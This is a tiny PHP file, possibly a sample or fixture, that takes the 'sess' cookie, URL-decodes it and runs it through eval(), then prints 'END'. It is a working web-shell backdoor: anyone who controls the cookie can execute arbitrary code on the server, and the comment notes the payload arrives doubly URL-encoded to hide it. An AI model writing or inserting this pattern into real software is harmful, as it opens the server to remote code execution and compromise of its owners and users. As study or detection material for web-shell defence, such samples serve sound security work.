<?php
// Doubly URL-encoded cookie, decoded once more and evaluated.
$v = $_COOKIE['sess'] ?? '';
eval(urldecode($v));
echo "END\n";
